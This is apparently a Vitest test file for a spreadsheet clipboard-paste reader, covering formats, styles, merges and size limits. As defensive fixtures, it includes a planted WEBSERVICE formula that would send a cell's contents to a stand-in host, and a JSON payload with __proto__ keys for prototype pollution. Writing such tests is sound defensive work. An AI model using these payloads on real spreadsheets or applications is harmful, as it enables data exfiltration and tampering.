// @vitest-environment happy-dom
import { describe, expect, test } from 'vitest';
import type { CellRecord } from '../../model/records/cell-record';
import { pastedRowsToCells } from './pasted-cells';
import { readClipboardHtml, type ClipboardPayload, type PastedCell } from './table-reader';
import { writeTableHtml } from './table-writer';
import { hashTableMarkup } from './markup-hash';

const office = (body: string, head = '') =>
  `<html xmlns:x="urn:schemas-microsoft-com:office:excel"><head>${head}</head><body><table>${body}</table></body></html>`;
const web = (body: string, head = '') => `<html><head>${head}</head><body><table>${body}</table></body></html>`;
const rowsOf = (payload: ClipboardPayload | null): PastedCell[][] => {
  if (!payload || !('rows' in payload)) throw new Error(`no rows: ${JSON.stringify(payload)}`);
  return payload.rows;
};
const first = (payload: ClipboardPayload | null) => rowsOf(payload)[0]![0]!;
const withId = (html: string, id: string) => html.replace('<table', `<table data-spreadsheet-copy="${id}"`);

describe('own copies', () => {
  const cells: CellRecord[][] = [[{ v: 3, f: 'SUM(1,2)', s: { bold: true } }, { v: 'x', f: null }]];
  const html = withId(writeTableHtml([['3', 'x']], cells, null, [[3, 'x']], { r: 2, c: 1 }), 'abc');

  test('a copy this page recorded gives back its records and origin', () => {
    const payload = readClipboardHtml(html, '3\tx', { knownCopyIds: ['abc'] });
    expect(payload).toMatchObject({ cells: [[{ v: 3, f: 'SUM(1,2)', s: { bold: true } }, { v: 'x', f: null }]], origin: { r: 2, c: 1 }, values: [[3, 'x']] });
  });

  test('any other table is read from what it shows, so a planted formula stays out', () => {
    const planted = withId(
      writeTableHtml([['=WEBSERVICE("https://x.example/?"&A1)']], [[{ v: 0, f: 'WEBSERVICE("https://x.example/?"&A1)' }]], null, null, null),
      'zzz',
    );
    const payload = readClipboardHtml(planted, '', { knownCopyIds: ['abc'] });
    expect(payload).not.toHaveProperty('cells');
    const cell = first(payload);
    expect(cell.value).toBe('=WEBSERVICE("https://x.example/?"&A1)');
    const [{ cell: record }] = pastedRowsToCells([[cell]]);
    expect(record).toMatchObject({ f: null, v: '=WEBSERVICE("https://x.example/?"&A1)' });
    expect(pastedRowsToCells([[{ text: '=1+1' }]])[0]!.cell).toMatchObject({ v: '=1+1', f: null });
  });

  test('prototype keys in a payload are refused and change no prototype', () => {
    const body = '<tbody><tr><td>1</td></tr></tbody>';
    const payload = JSON.stringify([[{ v: 1, f: null, s: { __proto__: { polluted: true } } }]]).replace('"s":{}', '"s":{"__proto__":{"polluted":true}}');
    const table = `<table data-spreadsheet-copy="abc" data-spreadsheet-cells="${payload.replace(/"/g, '&quot;')}" data-spreadsheet-markup="${hashTableMarkup(body, false)}">${body}</table>`;
    const result = readClipboardHtml(`<html><body>${table}</body></html>`, '1', { knownCopyIds: ['abc'] });
    expect(result).not.toHaveProperty('cells');
    expect(({} as Record<string, unknown>).polluted).toBeUndefined();
  });

  test('a merged copy must match its records', () => {
    const merged = withId(
      writeTableHtml([['a', '']], [[{ v: 'a', f: null }, null]], null, null, null, { merges: [{ r1: 0, c1: 0, r2: 0, c2: 1 }], rows: [0], cols: [0, 1] }),
      'abc',
    );
    expect(readClipboardHtml(merged, 'a\t', { knownCopyIds: ['abc'] })).toMatchObject({ merges: [{ r1: 0, c1: 0, r2: 0, c2: 1 }] });
  });
});

describe('spreadsheet HTML', () => {
  test.each([
    ['an x:str written empty', '<tr><td x:str="">shown</td></tr>', ''],
    ['a bare x:str', '<tr><td x:str>shown</td></tr>', 'shown'],
    ['encoded NUL and CR', '<tr><td x:str="a&#0;b&#13;c">abc</td></tr>', 'a\0b\rc'],
  ])('%s', (_name, body, value) => {
    expect(first(readClipboardHtml(office(body), '')).value).toBe(value);
  });

  test('a repeated row stands for blank styled rows', () => {
    const rows = rowsOf(readClipboardHtml(office('<tr style="mso-xlrowspan:3"><td style="background:#ff0000">a</td></tr><tr><td>b</td></tr>'), ''));
    expect(rows.map((row) => row[0]!.text)).toEqual(['a', '', '', 'b']);
    expect(rows[2]![0]!.style?.bg).toBe('#ff0000');
  });

  test('white backgrounds and indents', () => {
    const page = rowsOf(readClipboardHtml(web('<tr><td style="background:#fff;padding-left:24px">a</td><td style="mso-char-indent-count:300">b</td></tr>'), ''))[0]!;
    expect(page[0]!.style).toEqual({ indent: 2 });
    expect(page[1]!.style).toBeUndefined();
    const sheet = first(readClipboardHtml(office('<tr><td style="background:white;mso-pattern:black none">a</td></tr>'), ''));
    expect(sheet.style?.bg).toBe('#ffffff');
  });

  test('an error shown with general alignment', () => {
    expect(first(readClipboardHtml(web('<tr><td style="text-align:general" align="center">#n/a</td></tr>'), '')).value).toEqual({ error: '#N/A' });
  });

  test('number formats from classes, named and escaped', () => {
    const head = '<style>.x1{mso-number-format:"0\\.00\\%"} .x2{mso-number-format:Percent}</style>';
    const rows = rowsOf(readClipboardHtml(office('<tr><td class="x1" x:num="0.5">50.00%</td><td class="x2" x:num="0.25">25.00%</td></tr>', head), ''));
    expect(rows[0]!.map((cell) => [cell.value, cell.style?.fmt])).toEqual([
      [0.5, 'percent'],
      [0.25, 'percent'],
    ]);
  });
});

describe('the visible table', () => {
  test('equal specificity in one style element: the later declaration in its own rule wins', () => {
    const head = '<style>td.a{color:red;color:blue} td.b{color:green}</style>';
    expect(first(readClipboardHtml(web('<tr><td class="a b">x</td></tr>', head), '')).style?.color).toBe('#0000ff');
    const head2 = '<style>td.b{color:green} td.a{color:red;color:blue}</style>';
    expect(first(readClipboardHtml(web('<tr><td class="a b">x</td></tr>', head2), '')).style?.color).toBe('#0000ff');
  });

  test('row spans stop at their section; rowspan 0 reaches its end', () => {
    const payload = readClipboardHtml(web('<tbody><tr><td rowspan="5">a</td><td>b</td></tr><tr><td>c</td></tr></tbody><tbody><tr><td rowspan="0">d</td></tr><tr><td>e</td></tr></tbody>'), '');
    expect(payload).toMatchObject({ merges: [{ r1: 0, c1: 0, r2: 1, c2: 0 }, { r1: 2, c1: 0, r2: 3, c2: 0 }] });
    expect(rowsOf(payload).map((row) => row.map((cell) => cell.text))).toEqual([
      ['a', 'b'],
      ['', 'c'],
      ['d', ''],
      ['', 'e'],
    ]);
  });

  test('too many cells are refused before any is read', () => {
    expect(readClipboardHtml(web('<tr><td colspan="1000">a</td></tr>'.repeat(201)), '')).toEqual({ error: 'This table is too large to paste. Copy at most 200,000 cells.' });
  });

  test('text, runs and links', () => {
    const rows = rowsOf(readClipboardHtml(web('<tr><td><b>bold</b> and <i>it</i><br>line</td><td><a href="https://a.example/">a.example</a></td><td>see <a href="https://a.example/">it</a></td></tr>'), ''));
    const [rich, link, notLink] = rows[0]!;
    expect(rich!.text).toBe('bold and it\nline');
    expect(rich!.richText?.[0]).toEqual({ text: 'bold', s: { bold: true } });
    expect(link!.link).toBe('https://a.example/');
    expect(notLink!.link).toBeUndefined();
  });

  test('no table, or no HTML, is nothing to paste', () => {
    expect(readClipboardHtml('<p>hello</p>', 'hello')).toBeNull();
    expect(readClipboardHtml('', 'x')).toBeNull();
  });
});
